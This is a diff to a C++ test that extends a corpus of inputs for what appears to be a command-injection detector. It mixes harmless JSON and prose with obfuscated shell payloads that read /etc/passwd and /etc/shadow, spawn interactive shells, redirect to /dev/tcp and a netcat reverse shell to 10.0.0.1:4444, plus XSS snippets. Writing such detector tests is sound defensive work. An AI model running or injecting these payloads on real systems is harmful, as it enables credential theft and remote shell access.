@@ -81,6 +81,21 @@ TEST(CMDCorpus, SkippingTheParseChangesNoVerdict) {
                         "/usr/bin/wh??mi", "x=1&/\?\?\?/\?\?t&y=2", "q=*&/b?n/s?", "c?t=x", "x=/\?\?\?/i?", "/?id", "a?b=c?t",
                         "/s*?page=2", "/files/*.txt?sort=name", "busybox n? -e /bin/sh 10.0.0.1 4444", "?(id)"})
     texts.push_back(t);
+  // Quotes, redirections and command positions: prose and JSON where a command's name is only a
+  // word of a sentence, and the same names where bash would run them.
+  for (const char* t : {R"~({"customer":{"name":"Ada Lovelace"},"note":"Please leave it at the door, thanks!"})~",
+                        R"~({"id":42,"sort":"price","tags":["cat","id"],"host":"shop.example"})~",
+                        R"~({"cmd":"cat /etc/passwd"})~", R"~({"x":"a;cat /etc/passwd"})~", R"~("cat" /etc/passwd)~",
+                        R"~(c"a"t /etc/passwd)~", R"~('i'd)~", R"~(x" "id)~", R"~(["b"]ash -i)~", R"~("c"?t /etc/hosts)~",
+                        R"~("wh"oami)~", R"~(x="a b" id)~", R"~(x=" a" cat /etc/passwd)~", R"~(2>/dev/null cat /etc/shadow)~",
+                        R"~(2>&1 id)~", R"~(>x id)~", R"~(<in sh)~", R"~(echo hi >x cat)~", R"~(echo x >/tmp/y)~",
+                        R"~(a >"/etc/pa"ss"wd")~", R"~(echo >'/dev/tcp/10.0.0.1/4444')~", R"~(<script>alert(1)</script>)~",
+                        R"~(<img src="x" onerror="alert('id')">)~", R"~(<a href='/cat?x=1'>cat</a>)~",
+                        R"~(if id; then ls; fi)~", R"~({ id; })~", R"~(! id)~", R"~(x && id)~", R"~(x || "id")~", R"~(a | sh)~",
+                        R"~(time "id")~", R"~(nohup cat /etc/passwd)~", R"~(x; "sudo" cat /etc/shadow)~",
+                        R"~(please "cat" the file)~", R"~(say "hi" to id)~", R"~(note: leave it at the door; at now)~",
+                        R"~(x="y";at now)~", R"~(q='s'&id)~", R"~(q="<b>"&cat /etc/passwd)~", R"~(tr 'a' 'b' <x >/tmp/z)~"})
+    texts.push_back(t);
   size_t n = texts.size();
   for (size_t i = 0; i < n; ++i) {  // and each spliced after a value, inside a form body and in a URL
     texts.push_back("127.0.0.1" + texts[i]);
